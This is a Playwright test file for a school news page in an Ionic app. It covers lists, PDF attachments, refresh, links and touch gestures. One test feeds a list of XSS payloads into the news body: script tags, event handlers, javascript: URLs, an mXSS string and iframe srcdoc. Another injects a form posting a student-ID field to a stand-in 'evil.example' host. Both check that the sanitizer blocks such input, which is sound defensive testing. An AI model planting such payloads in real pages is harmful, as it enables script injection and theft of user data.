import { expect, test, type Page } from './fixtures';
import { title55 } from '../server/seed/kabar';
import { openedLinks, recordOpenedLinks, signInDirectly } from './helpers';

/**
 * Ionic keeps the page underneath in the DOM and marks it ion-page-hidden, so an unscoped locator
 * could also match the list below an open detail page.
 */
const visiblePage = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden)');
const rows = (page: Page) => visiblePage(page).locator('.kabar-row');

test('the news list shows every item; an "assets" picture is the built-in one and is never requested', async ({
  page,
}) => {
  const requested: string[] = [];
  page.on('request', (r) => requested.push(r.url()));
  await signInDirectly(page);
  await page.goto('/kabar');
  await expect(visiblePage(page).getByText('Kabar Sekolah')).toBeVisible();
  // Waiting for the full list gives the empty request check below its meaning: before the rows are
  // drawn, no picture would have been asked for anyway.
  await expect(rows(page)).toHaveCount(7);
  const welcome = rows(page).filter({ hasText: 'Selamat Datang di Aplikasi Kavro' });
  // The picture is an SVG image element, which carries its address in href, not src.
  await expect(welcome.locator('image')).toHaveAttribute('href', '/assets/img/kavro_welcome.jpg');
  expect(requested.filter((u) => u.includes('/files/assets/'))).toEqual([]);
});

test('a PDF attachment opens with the text of its first page', async ({ page }) => {
  const scripts: string[] = [];
  page.on('request', (r) => {
    // The pattern is tested on the whole address, but only the path is kept: "/assets/pdf-x.js",
    // for instance, would match the filter used below.
    if (/\.m?js$/.test(r.url())) scripts.push(new URL(r.url()).pathname);
  });
  await signInDirectly(page);
  await page.goto('/kabar');
  await rows(page).filter({ hasText: title55 }).click();
  await expect(visiblePage(page).locator('.detail-kabar__title')).toHaveText(title55);
  // The viewer's library is not loaded before a document is opened.
  expect(scripts.filter((p) => /\/pdf[-.]/.test(p))).toEqual([]);
  // Created before the click and awaited after it; a wait started after the click could miss the
  // request.
  const pdfRequest = page.waitForRequest((r) => r.url().endsWith('.pdf'));
  await visiblePage(page).getByRole('button', { name: 'Lihat Lampiran PDF' }).click();
  // Playwright gives header names in lower case, so the name must be written that way here.
  expect((await pdfRequest).headers()).not.toHaveProperty('authorization');
  const firstPage = visiblePage(page).locator('.pdf-page[data-page="1"] .textLayer');
  await expect(firstPage).toContainText('Jadwal Ujian Akhir Semester Ganjil');
  await expect(firstPage).toContainText('Tahun Ajaran 2026/2027');
  await expect(visiblePage(page).locator('.pdf-page')).toHaveCount(3);
  // The counterpart of the empty check above: it shows that the pattern does match the library's
  // file once a document is open.
  expect(scripts.filter((p) => /\/pdf[-.]/.test(p)).length).toBeGreaterThan(0);
  await page.goBack();
  await expect(visiblePage(page).locator('.detail-kabar__title')).toHaveText(title55);
});

test('pulling the list down fetches it again', async ({ page }) => {
  await signInDirectly(page);
  let fetches = 0;
  page.on('request', (r) => {
    // The page and its data share the path /kabar, so the method tells them apart: the navigation
    // is a GET, the list's fetch a POST.
    if (r.method() === 'POST' && new URL(r.url()).pathname === '/kabar') fetches++;
  });
  await page.goto('/kabar');
  await expect(rows(page)).toHaveCount(7);
  expect(fetches).toBe(1);
  const box = (await visiblePage(page).locator('ion-content').boundingBox())!;
  const x = box.x + box.width / 2;
  await page.mouse.move(x, box.y + 40);
  await page.mouse.down();
  // The pointer goes down in steps, from 40 to 380 px below the top of the content, so the gesture
  // sees a drag of 340 px and not one jump.
  for (let y = box.y + 40; y < box.y + 400; y += 20) await page.mouse.move(x, y);
  await page.mouse.up();
  await expect.poll(() => fetches).toBe(2);
  await expect(rows(page)).toHaveCount(7);
});

test('links in a news body: anchors scroll in place, outside links go to the link opener', async ({
  page,
}) => {
  await recordOpenedLinks(page);
  await signInDirectly(page);
  await page.goto('/kabar');
  await rows(page).filter({ hasText: title55 }).click();
  const body = visiblePage(page).locator('.detail-kabar__body');
  await body.getByRole('link', { name: 'Baca tata tertib peserta ujian' }).click();
  await expect(body.locator('#tata-tertib')).toBeInViewport();
  await expect(page).toHaveURL(/\/kabar\/detail/);
  await body.getByRole('link', { name: 'laman Kementerian' }).click();
  // Comparing the whole list also shows that the anchor click above never reached the opener.
  expect(await openedLinks(page)).toEqual(['https://www.kemdikbud.go.id/']);
});

test('every kind of link in a news body follows one rule: picture maps, drawings and forms too', async ({
  page,
}) => {
  await recordOpenedLinks(page);
  await signInDirectly(page);
  const popups: string[] = [];
  page.on('popup', (popup) => popups.push(popup.url()));
  const body = [
    '<p>Denah sekolah: ketuk aula atau ruang guru.</p>',
    '<img id="denah" src="/assets/img/kavro_welcome.jpg" usemap="#denah-map" alt="Denah" width="300" height="120">',
    '<map name="denah-map">',
    '<area shape="rect" coords="0,0,150,120" href="https://kavro.test/aula" alt="Aula">',
    '<area shape="rect" coords="150,0,300,120" href="#ruang-guru" alt="Ruang guru">',
    '</map>',
    '<svg width="300" height="40"><a xlink:href="https://kavro.test/peta"><text x="4" y="24">Peta lengkap</text></a></svg>',
    '<div><form action="https://evil.example/kirim"><input name="nisn"><button type="submit">Kirim formulir</button></form></div>',
    '<div style="height: 1500px">Isi panjang</div>',
    '<h3 id="ruang-guru">Ruang guru</h3>',
  ].join('');
  await page.route('**/kabar', async (route) => {
    if (route.request().method() !== 'POST') return route.continue();
    await route.fulfill({
      json: {
        status: 200,
        val: [
          {
            kabar_title: 'Denah baru',
            kabar_img: '',
            kabar_date: '2026-12-01T02:00:00.000Z',
            added_by: 'TU',
            kabar_descr: body,
          },
        ],
      },
    });
  });
  await page.goto('/kabar');
  await rows(page).first().click();
  const view = visiblePage(page).locator('.detail-kabar__body');
  const map = view.locator('#denah');
  // A finger taps the picture once it is there to see.
  await expect
    .poll(() => map.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0))
    .toBe(true);
  const detailUrl = page.url();

  await map.click({ position: { x: 40, y: 60 } });
  await expect.poll(() => openedLinks(page)).toEqual(['https://kavro.test/aula']);
  expect(page.url()).toBe(detailUrl);

  await view.getByText('Peta lengkap').click();
  await expect.poll(() => openedLinks(page)).toEqual(['https://kavro.test/aula', 'https://kavro.test/peta']);

  // What was a form is words only: nothing to send.
  await expect(view.locator('form, button, input')).toHaveCount(0);
  await view.getByText('Kirim formulir').click();

  // Last: its smooth scroll would move the other targets while they are tapped. By the time it
  // has scrolled, a tab that was leaving would have left.
  await map.click({ position: { x: 260, y: 60 } });
  await expect(view.locator('#ruang-guru')).toBeInViewport();
  expect(page.url()).toBe(detailUrl);
  expect(await openedLinks(page)).toEqual(['https://kavro.test/aula', 'https://kavro.test/peta']);
  expect(popups).toEqual([]);
});

test('script in news HTML never runs', async ({ page }) => {
  await signInDirectly(page);
  await recordOpenedLinks(page);
  await signInDirectly(page);
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    // Once a dialog listener exists, Playwright no longer dismisses dialogs itself, and an
    // unanswered one would block the page.
    void d.dismiss();
  });
  // Each entry writes a different value to window.__xss, so a failing check shows which one ran.
  // The frames write to parent because they have a window of their own.
  const payloads = [
    '<script>window.__xss = "script"</script>',
    '<img src="/files/none.png" onerror="window.__xss = \'onerror\'">',
    '<svg><script>window.__xss = "svg"</script></svg>',
    '<svg onload="window.__xss = \'svg onload\'"></svg>',
    '<a href="javascript:window.__xss=\'link\'">klik javascript</a>',
    '<a href="JaVaScRiPt:window.__xss=\'mixed\'">klik campur</a>',
    '<iframe src="javascript:parent.__xss=\'frame\'"></iframe>',
    '<iframe srcdoc="<script>parent.__xss=\'srcdoc\'</script>"></iframe>',
    '<details open ontoggle="window.__xss = \'toggle\'"><summary>x</summary></details>',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=\'mxss\'">',
    '<form action="javascript:window.__xss=\'form\'"><button>kirim</button></form>',
    '<object data="javascript:window.__xss=\'object\'"></object>',
    '<p style="background:url(javascript:window.__xss=1)">gaya</p>',
  ];
  await page.route('**/kabar', async (route) => {
    // The pattern also matches the page's own address, so the navigation must pass through and
    // only the data request gets the made-up answer.
    if (route.request().method() !== 'POST') return route.continue();
    await route.fulfill({
      json: {
        status: 200,
        val: [
          {
            kabar_title: 'Kabar berbahaya',
            kabar_img: '',
            kabar_date: 20261201,
            added_by: null,
            kabar_descr: payloads.join('\n'),
          },
        ],
      },
    });
  });
  await page.goto('/kabar');
  await rows(page).first().click();
  const body = visiblePage(page).locator('.detail-kabar__body');
  await expect(body).toContainText('klik javascript');
  await body.getByText('klik javascript').click();
  await body.getByText('klik campur').click();
  // Handlers such as onerror and ontoggle run some time after the HTML is inserted, and the checks
  // that follow read their values only once.
  await page.waitForTimeout(500);
  expect(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBeUndefined();
  expect(dialogs).toEqual([]);
  expect(await openedLinks(page)).toEqual([]);
  expect(await body.locator('script, iframe, object, form').count()).toBe(0);
  // The unreadable date shows as it came.
  await expect(visiblePage(page).locator('.detail-kabar__date')).toHaveText('20261201');
});

test.describe('the news picture on a touch screen', () => {
  // touchscreen.tap needs hasTouch, and the full-screen check below compares with this width of
  // 360.
  test.use({ viewport: { width: 360, height: 640 }, hasTouch: true });

  // Both tests turn the picture's box into fixed touch coordinates right after this returns. A box
  // measured while the page still slides would put the touches in the wrong place.
  async function openDetail(page: Page) {
    await signInDirectly(page);
    await page.goto('/kabar');
    await rows(page).filter({ hasText: title55 }).click();
    // The zoom library has taken over the picture, and the list has slid away.
    await expect(visiblePage(page).locator('.detail-kabar__picture .zoom-view img')).toBeVisible();
    await expect(page.locator('.ion-page-hidden .kabar-row').first()).toBeAttached();
    return visiblePage(page).locator('.detail-kabar__picture .zoomable-image');
  }

  test('a tap opens the picture over the whole screen, and the close button returns', async ({ page }) => {
    const picture = await openDetail(page);
    const box = (await picture.boundingBox())!;
    await page.touchscreen.tap(box.x + box.width / 2, box.y + box.height / 2);
    const full = page.locator('ion-modal.zoomable-image__modal');
    await expect(full.locator('img')).toBeVisible();
    const shown = (await full.locator('ion-content').boundingBox())!;
    expect(shown.width).toBe(360);
    await full.getByRole('button', { name: 'Tutup' }).click();
    await expect(full.locator('img')).toBeHidden();
    await expect(visiblePage(page).locator('.detail-kabar__title')).toHaveText(title55);
  });

  test('a vertical swipe that starts on the picture scrolls the page and opens nothing', async ({ page }) => {
    const picture = await openDetail(page);
    const box = (await picture.boundingBox())!;
    // ion-content scrolls an inner element, which getScrollElement returns. This is a function so
    // that expect.poll can read the position again and again.
    const scroller = () =>
      page
        .locator('.ion-page:not(.ion-page-hidden) ion-content:has(.detail-kabar)')
        .evaluate(async (c: HTMLIonContentElement) => (await c.getScrollElement()).scrollTop);
    expect(await scroller()).toBe(0);
    // Playwright's touchscreen only taps, so the swipe is sent through the DevTools protocol,
    // which ties this test to Chromium.
    const cdp = await page.context().newCDPSession(page);
    const x = box.x + box.width / 2;
    const startY = box.y + box.height - 10;
    // Without y the list of touch points is empty, as the protocol demands for touchEnd.
    const touch = (type: 'touchStart' | 'touchMove' | 'touchEnd', y?: number) =>
      cdp.send('Input.dispatchTouchEvent', {
        type,
        touchPoints: y === undefined ? [] : [{ x, y }],
      });
    await touch('touchStart', startY);
    // Ten moves of 15 px take the finger 150 px up from just inside the picture's lower edge. The
    // check for more than 50 leaves room for the distance the browser uses up before it starts to
    // scroll.
    for (let step = 1; step <= 10; step++) await touch('touchMove', startY - step * 15);
    await touch('touchEnd');
    await expect.poll(scroller).toBeGreaterThan(50);
    // toBeHidden passes at once when nothing is there, so a late modal gets time to appear first.
    await page.waitForTimeout(400);
    await expect(page.locator('ion-modal.zoomable-image__modal img')).toBeHidden();
  });
});
